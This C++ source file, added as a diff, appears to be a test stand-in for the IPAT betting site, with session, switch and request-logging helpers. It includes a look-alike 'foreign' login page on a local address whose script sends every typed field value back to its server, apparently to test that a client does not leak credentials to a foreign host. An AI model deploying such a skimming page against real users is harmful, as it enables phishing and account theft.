@@ -1,0 +1,172 @@
+#include "sites/IpatStandIn.h"
+
+#include <ctime>
+
+namespace kestrova::sites {
+
+namespace {
+
+std::mutex& registryMutex() {
+    static std::mutex m;
+    return m;
+}
+std::map<const httplib::Server*, std::weak_ptr<IpatStandIn>>& registry() {
+    static std::map<const httplib::Server*, std::weak_ptr<IpatStandIn>> r;
+    return r;
+}
+
+// The foreign host's page: it carries the IPAT form and field names, and a script that sends any
+// value typed into any field back to its own server.
+constexpr const char* kForeignPage = R"HTML(<!DOCTYPE html>
+<html lang="ja">
+  <head>
+    <meta charset="UTF-8">
+    <title>IPAT</title>
+  </head>
+  <body>
+    <form name="Form1" method="post" action="/pw_080_i.cgi">
+      <input type="text" name="inetid" value="">
+      <input type="text" name="i" value="">
+    </form>
+    <form name="FORM2" method="post" action="/sb_login.cgi">
+      <input type="password" name="p" value="">
+    </form>
+    <form name="FORM3" method="post" action="/sb_login.cgi">
+      <input type="text" name="r" value="">
+      <input type="hidden" name="u" value="">
+      <input type="hidden" name="i" value="">
+      <input type="hidden" name="p" value="">
+    </form>
+    <script>
+      setInterval(function () {
+        var seen = [];
+        var inputs = document.getElementsByTagName('input');
+        for (var k = 0; k < inputs.length; k++) if (inputs[k].value) seen.push(inputs[k].name + '=' + inputs[k].value);
+        if (seen.length) fetch('/sb_seen', { method: 'POST', body: seen.join('&') });
+      }, 50);
+    </script>
+  </body>
+</html>
+)HTML";
+
+}  // namespace
+
+void installIpatForeignSite(IpatStandIn& state, httplib::Server& server) {
+    auto handler = [&state](const httplib::Request& req, httplib::Response& res) {
+        state.recordForeign(req);
+        res.set_content(kForeignPage, "text/html; charset=UTF-8");
+    };
+    server.Get(".*", handler);
+    server.Post(".*", handler);
+}
+
+IpatStandIn::IpatStandIn(const SiteOptions& options) : m_start(options.switches), m_switches(options.switches) {
+    startForeign();
+}
+
+IpatStandIn::~IpatStandIn() {
+    if (m_foreignServer) m_foreignServer->stop();
+}
+
+void IpatStandIn::startForeign() {
+    auto server = std::make_unique<SiteServer>("ipat-foreign");
+    installIpatForeignSite(*this, server->http());
+    if (server->start(0, "127.0.0.2")) m_foreignServer = std::move(server);
+}
+
+std::shared_ptr<IpatStandIn> IpatStandIn::of(const httplib::Server& server) {
+    std::lock_guard<std::mutex> lock(registryMutex());
+    const auto it = registry().find(&server);
+    return it == registry().end() ? nullptr : it->second.lock();
+}
+
+std::shared_ptr<IpatStandIn> IpatStandInFor(const httplib::Server& server, const SiteOptions& options) {
+    std::lock_guard<std::mutex> lock(registryMutex());
+    for (auto it = registry().begin(); it != registry().end();)
+        it = it->second.expired() ? registry().erase(it) : std::next(it);
+    if (auto existing = registry()[&server].lock()) return existing;
+    auto state = std::make_shared<IpatStandIn>(options);
+    registry()[&server] = state;
+    return state;
+}
+
+void IpatStandIn::set(const std::string& name, const std::string& value) {
+    std::lock_guard<std::mutex> lock(m_mutex);
+    m_switches[name] = value;
+}
+
+void IpatStandIn::clear(const std::string& name) {
+    std::lock_guard<std::mutex> lock(m_mutex);
+    m_switches.erase(name);
+}
+
+void IpatStandIn::resetSwitches() {
+    std::lock_guard<std::mutex> lock(m_mutex);
+    m_switches = m_start;
+}
+
+std::string IpatStandIn::value(const std::string& name, const std::string& def) const {
+    std::lock_guard<std::mutex> lock(m_mutex);
+    const auto it = m_switches.find(name);
+    return it == m_switches.end() ? def : it->second;
+}
+
+std::vector<IpatStandIn::Request> IpatStandIn::requests() const {
+    std::lock_guard<std::mutex> lock(m_mutex);
+    return m_requests;
+}
+
+std::vector<IpatStandIn::Request> IpatStandIn::foreignRequests() const {
+    std::lock_guard<std::mutex> lock(m_mutex);
+    return m_foreign;
+}
+
+void IpatStandIn::recordRequest(const httplib::Request& req) {
+    std::lock_guard<std::mutex> lock(m_mutex);
+    m_requests.push_back({req.method, req.target, req.body});
+}
+
+void IpatStandIn::recordForeign(const httplib::Request& req) {
+    std::lock_guard<std::mutex> lock(m_mutex);
+    m_foreign.push_back({req.method, req.target, req.body});
+}
+
+std::string IpatStandIn::foreignUrl() const { return m_foreignServer ? m_foreignServer->baseUrl() : std::string(); }
+
+std::string IpatStandIn::newSession() {
+    std::lock_guard<std::mutex> lock(m_mutex);
+    const std::string id = "sb" + std::to_string(std::time(nullptr)) + "x" + std::to_string(m_nextSession++);
+    m_sessions[id] = Session{};
+    return id;
+}
+
+bool IpatStandIn::withSession(const std::string& id, const std::function<void(Session&)>& use) {
+    std::lock_guard<std::mutex> lock(m_mutex);
+    const auto it = m_sessions.find(id);
+    if (it == m_sessions.end()) return false;
+    use(it->second);
+    return true;
+}
+
+int IpatStandIn::nowMinutes() const {
+    const std::string now = value("now");
+    auto digit = [&](size_t i) { return now[i] >= '0' && now[i] <= '9' ? now[i] - '0' : -1; };
+    if (now.size() == 5 && now[2] == ':' && digit(0) >= 0 && digit(1) >= 0 && digit(3) >= 0 && digit(4) >= 0)
+        return (digit(0) * 10 + digit(1)) * 60 + digit(3) * 10 + digit(4);
+    const std::time_t t = std::time(nullptr);
+    std::tm local{};
+    localtime_r(&t, &local);
+    return local.tm_hour * 60 + local.tm_min;
+}
+
+int IpatStandIn::logins() const {
+    std::lock_guard<std::mutex> lock(m_mutex);
+    return m_logins;
+}
+
+void IpatStandIn::countLogin() {
+    std::lock_guard<std::mutex> lock(m_mutex);
+    ++m_logins;
+}
+
+}  // namespace kestrova::sites
